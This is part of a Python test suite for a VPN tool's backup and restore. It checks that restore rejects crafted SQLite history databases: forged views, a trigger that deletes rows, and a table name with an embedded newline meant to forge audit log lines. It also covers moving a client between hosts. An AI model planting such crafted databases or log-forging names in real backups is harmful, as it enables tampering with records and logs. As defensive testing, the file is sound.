        reg = make_server(self, a, clients=("phone",), disable=())
        ok(self, a, ["backup", "good.tar.gz"])
        valid = a.read_bytes(a.prog_dir + "/good.tar.gz")
        key, today = reg[0]["public_key"], int(time.time()) // 86400
        peers = HISTORY_SCHEMA.split(";")[1] + ";"
        cases = [
            ("a view of forged rows", sqlite_file(
                peers + "CREATE VIEW days AS SELECT '%s' AS public_key, %d AS day,"
                " 123456789 AS rx, 1 AS tx;" % (key, today)), '"view" "days"'),
            ("a view over a table whose name forges a line", sqlite_file(
                peers + 'CREATE TABLE "x\nINFO: audit: forged"(a, b, c, d);'
                'CREATE VIEW days AS SELECT * FROM "x\nINFO: audit: forged";'
                'DROP TABLE "x\nINFO: audit: forged";'), '"view" "days"'),
            ("a trigger", sqlite_file(
                HISTORY_SCHEMA + "CREATE TRIGGER t AFTER INSERT ON peers BEGIN DELETE FROM days; END;"
                "INSERT INTO days VALUES('%s', %d, 5, 5);" % (key, today)), '"trigger" "t"'),
            ("a count in text", sqlite_file(
                HISTORY_SCHEMA + "INSERT INTO days VALUES('%s', %d, 'lots', 5);" % (key, today)),
             "a row of days is not a public key, a day and two byte counts"),
        ]
        ok(self, b, ["install-deps"])
        for name, history, reason in cases:
            with self.subTest(name):
                data = repack(valid, add=[("data/awg_history.db", history)])
                b.write(b.prog_dir + "/in.tar.gz", data, mode=0o600)
                r = b.run(["restore", "in.tar.gz", "--force"], timeout=60)
                self.assertEqual(r.status, 0, r)
                self.assertIn("Restore complete: 1 clients restored", r.stdout)
                lines = (r.stdout + r.stderr).splitlines()
                self.assertEqual([l for l in lines if "forged" in l and not l.startswith("WARN: ")], [])
                self.assertEqual(history_rows(b), ([], []))
                self.assertIn('WARN: data/awg_history.db is not restored: ', r.stderr)
                self.assertIn(reason, r.stderr)
                self.assertEqual([n for n in b.listdir(b.prog_dir + "/data") if "snapshot" in n], [])


@sandbox.skip_unless_real()
class RealMoveTest(unittest.TestCase):
    def test_client_moved_to_b_handshakes_with_b(self):
        a, b = sandbox.Host(real=True), sandbox.Host(real=True)
        for h in (a, b):
            h.start()
            self.addCleanup(h.close)
        a.init_server(public_ip="old-server.example.net")
        ok(self, a, ["create", "phone"])
        before = a.read(a.client_file("phone"))
        ok(self, a, ["backup", "moving.tar.gz"])

        ok(self, b, ["install-deps"])
        b.write(b.prog_dir + "/moving.tar.gz", a.read_bytes(a.prog_dir + "/moving.tar.gz"), mode=0o600)
        ok(self, b, ["restore", "moving.tar.gz"])
        ok(self, b, ["server-set", "--endpoint", b.public_ip])
        after = b.read(b.client_file("phone"))
        self.assertEqual(changed_lines(before, after), [
            ("Endpoint = old-server.example.net:51820", "Endpoint = %s:51820" % b.public_ip)])

        b.client_up(after)
        self.addCleanup(b.client_down)
        b.wait_ping("10.0.0.1")
        b.wait_ping(b.internet_ip)
        (peer,) = b.awg_dump().peers.values()
        self.assertGreater(peer["latest_handshake"], 0)


if __name__ == "__main__":
    unittest.main()
